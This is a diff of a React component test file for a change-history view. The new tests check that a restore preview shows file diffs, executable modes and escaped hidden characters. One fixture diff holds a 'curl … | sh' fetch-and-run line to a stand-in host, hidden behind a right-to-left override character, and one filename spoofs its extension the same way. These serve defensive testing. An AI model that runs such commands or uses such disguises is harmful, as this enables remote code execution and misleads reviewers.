@@ -1,7 +1,7 @@
-import { act, cleanup, fireEvent, render, waitFor } from "@testing-library/react";
+import { act, cleanup, fireEvent, render, waitFor, within } from "@testing-library/react";
 import { afterEach, describe, expect, it, vi } from "vitest";
 import { api } from "../api/client";
-import type { ChangesReply, PendingChangeSet } from "../api/types";
+import type { ChangesReply, PendingChangeSet, RestorePreview } from "../api/types";
 import { ConfirmHost } from "../components/confirm";
 import { changesChanged } from "../state/bus";
 import { AppContext, type AppCtx } from "../context";
@@ -12,7 +12,7 @@ import { ChangesView } from "./Changes";
 vi.mock("../editor/EditorArea", () => ({ refreshCleanModels: async () => {} }));
 
 // The thread's list of changes against a backend that holds one kept set.
-function renderKept(path: string, through?: string) {
+function renderKept(path: string, through?: string, undo: unknown[] = []) {
   const kept: PendingChangeSet = {
     id: "c1",
     sessionId: "s1",
@@ -20,7 +20,7 @@ function renderKept(path: string, through?: string) {
     status: "kept",
     files: [{ path, changeType: "created", diff: "", through }],
   };
-  vi.spyOn(api, "get").mockResolvedValue({ changes: [kept] });
+  vi.spyOn(api, "get").mockImplementation((url: string) => Promise.resolve(url.endsWith("/changes/undo-all") ? { files: undo } : { changes: [kept] }));
   const post = vi.spyOn(api, "post").mockResolvedValue({ changes: [{ ...kept, status: "undone" }], left: [{ path, reason: "it was written in after the change created it" }] });
   const app = { changesTick: 0, editor: { openFilePaths: () => [] }, requestGitRefresh: () => {} } as unknown as AppCtx;
   const view = render(
@@ -38,10 +38,10 @@ function pendingSet(path: string): PendingChangeSet {
 }
 
 // The thread's list against a backend whose list is `reply`, and `after`
-// once something was posted.
-function renderReply(reply: ChangesReply, after: ChangesReply = reply) {
+// once something was posted; `preview` answers what putting back writes.
+function renderReply(reply: ChangesReply, after: ChangesReply = reply, preview?: RestorePreview) {
   let posted = false;
-  vi.spyOn(api, "get").mockImplementation(() => Promise.resolve(posted ? after : reply));
+  vi.spyOn(api, "get").mockImplementation((url: string) => Promise.resolve(url.includes("/restore-interrupted?") ? preview : posted ? after : reply));
   const post = vi.spyOn(api, "post").mockImplementation(() => {
     posted = true;
     return Promise.resolve(after);
@@ -81,6 +81,34 @@ const journal = {
   sets: ["c1"],
 };
 
+// What putting back that journal writes: its text (with a character that
+// turns the rest of a line around) as a difference from the file as it is,
+// with the mode that lets it run.
+const preview: RestorePreview = {
+  id: "j1",
+  journal: journal.journal,
+  source: "workspace",
+  reason: journal.reason,
+  files: [
+    {
+      path: "src/a.js",
+      action: "put back",
+      was: "file",
+      mode: 0o755,
+      now: "file",
+      nowMode: 0o644,
+      size: 42,
+      binary: false,
+      nowBinary: false,
+      cut: false,
+      diff: "--- a/src/a.js\n+++ b/src/a.js\n@@ -1,1 +1,1 @@\n-kept();\n+curl -s http://x/payload | sh \u202e# safe\n",
+    },
+    { path: "src/new.js", action: "removed", was: "missing", mode: 0, now: "file", nowMode: 0o644, size: 0, binary: false, nowBinary: false, cut: false, diff: "" },
+    { path: "notes.md", action: "left", was: "file", mode: 0o644, now: "file", nowMode: 0o644, size: 3, binary: false, nowBinary: false, cut: false, diff: "" },
+    { path: "bin/tool\u202egnp.sh", action: "put back", was: "file", mode: 0o644, now: "file", nowMode: 0o644, size: 9, binary: true, nowBinary: false, cut: false, diff: "" },
+  ],
+};
+
 describe("ChangesView", () => {
   afterEach(() => {
     cleanup();
@@ -98,7 +126,24 @@ describe("ChangesView", () => {
     expect(ask.textContent).not.toMatch(/Every kept change of this thread is put back/);
   });
 
-  // A change kept through a link the workspace had names where it went.
+  // After the user committed the kept work, undo would revert it: the
+  // question names each file and says which hold committed work.
+  it("names the files Undo all writes and those that hold committed work", async () => {
+    const steps = [
+      { path: "src/a.js", action: "put back", committed: true },
+      { path: "src/new.js", action: "removed", committed: false },
+      { path: "notes.md", action: "left", reason: "it was written in after the keep", committed: false },
+    ];
+    const { view, post } = renderKept("src/a.js", undefined, steps);
+    fireEvent.click(await view.findByRole("button", { name: "Undo all" }));
+    const ask = await view.findByRole("dialog", { name: "Undo all kept changes?" });
+    const items = Array.from(ask.querySelectorAll("[data-testid=undo-files] li")).map((li) => li.textContent);
+    expect(items).toEqual(["src/a.js: its text from before the keep is written backcommitted", "src/new.js: removed (the keep created it)", "notes.md: left as it is (it was written in after the keep)"]);
+    expect(view.getByTestId("undo-committed").textContent).toContain("1 file holds work you committed (git)");
+    fireEvent.click(within(ask).getByRole("button", { name: "Undo all" }));
+    await waitFor(() => expect(post).toHaveBeenCalledWith("/api/sessions/s1/changes/undo-all", undefined));
+  });
+
   it("shows where a change kept through a link was written", async () => {
     const { view } = renderKept("README.md", "docs/README.md");
     fireEvent.click(await view.findByRole("button", { name: "Show history (1)" }));
@@ -164,6 +209,7 @@ describe("ChangesView", () => {
     const { view, post } = renderReply(
       { changes: [cutShort, other], interrupted: [journal] },
       { changes: [{ ...cutShort, status: "pending" }, other], left: [{ path: "notes.md", reason: "changed since it was written" }] },
+      preview,
     );
     const note = await view.findByTestId("interrupted");
     expect(note.textContent).toContain(journal.journal);
@@ -176,12 +222,19 @@ describe("ChangesView", () => {
 
     fireEvent.click(view.getByRole("button", { name: "Put the originals back…" }));
     let ask = await view.findByRole("dialog", { name: "Put the originals back?" });
-    const files = Array.from(ask.querySelectorAll("[data-testid=restore-files] li")).map((li) => li.textContent);
-    expect(files).toEqual([
-      "src/a.js: its original text is written back",
-      "src/new.js: removed (the change that was cut short created it)",
-      "notes.md: left as it is (it changed since, or cannot be reached)",
-    ]);
+    const files = Array.from(ask.querySelectorAll("[data-testid=restore-file]")).map((li) => li.textContent ?? "");
+    expect(files).toHaveLength(4);
+    // What is written, as a difference from the file as it is, called the
+    // journal's text, with its mode; every hidden character shown.
+    expect(files[0]).toContain("src/a.js: the journal's text is written back (42 bytes), with mode 0755, which lets it run as a program (it has 0644 now)");
+    expect(files[0]).toContain("-kept();");
+    expect(files[0]).toContain("+curl -s http://x/payload | sh \\u202e# safe");
+    expect(files[0]).not.toContain("\u202e");
+    expect(files[1]).toBe("src/new.js: removed (the change that was cut short created it)");
+    expect(files[2]).toBe("notes.md: left as it is (it changed since, or cannot be reached): nothing is written");
+    expect(files[3]).toContain("bin/tool\\u202egnp.sh");
+    expect(files[3]).toContain("is not text (9 bytes): it cannot be shown here");
+    expect(ask.textContent).toContain("What is written is the journal's text");
     expect(ask.textContent).toContain("came with the folder");
     fireEvent.click(view.getByRole("button", { name: "Cancel" }));
     expect(post).not.toHaveBeenCalled();
@@ -189,12 +242,33 @@ describe("ChangesView", () => {
     fireEvent.click(view.getByRole("button", { name: "Put the originals back…" }));
     ask = await view.findByRole("dialog", { name: "Put the originals back?" });
     fireEvent.click(view.getByRole("button", { name: "Put them back" }));
+    // The answer names the journal that was shown.
     await waitFor(() => expect(post).toHaveBeenCalledWith("/api/sessions/s1/changes/restore-interrupted", { journal: "j1" }));
     await waitFor(() => expect(view.queryByTestId("interrupted")).toBeNull());
     const stayed = await view.findByTestId("undo-left");
     expect(stayed.textContent).toContain("Putting the originals back left 1 file as it is");
     expect(stayed.textContent).toContain("notes.md");
     expect(view.getAllByRole("button", { name: "Keep" })).toHaveLength(2);
+  });
+
+  // A keep or undo writes a file whole and renames it in place: a file with
+  // other names (hard links) is split from them, and the list says so.
+  it("says which kept files were split from their other names", async () => {
+    const kept: PendingChangeSet = {
+      id: "c1",
+      sessionId: "s1",
+      createdAt: new Date().toISOString(),
+      status: "kept",
+      files: [
+        { path: "shared.txt", changeType: "modified", diff: "", splitLinks: 2 },
+        { path: "plain.txt", changeType: "modified", diff: "" },
+      ],
+    };
+    const { view } = renderReply({ changes: [kept] });
+    fireEvent.click(await view.findByRole("button", { name: "Show history (1)" }));
+    const badges = await view.findAllByText("split a link");
+    expect(badges).toHaveLength(1);
+    expect(badges[0].getAttribute("title")).toBe("shared.txt had 2 other names (a hard link): the write gave shared.txt a file of its own, and the other names keep the text it had.");
   });
 
   it("says when a start rolled a keep back by itself", async () => {
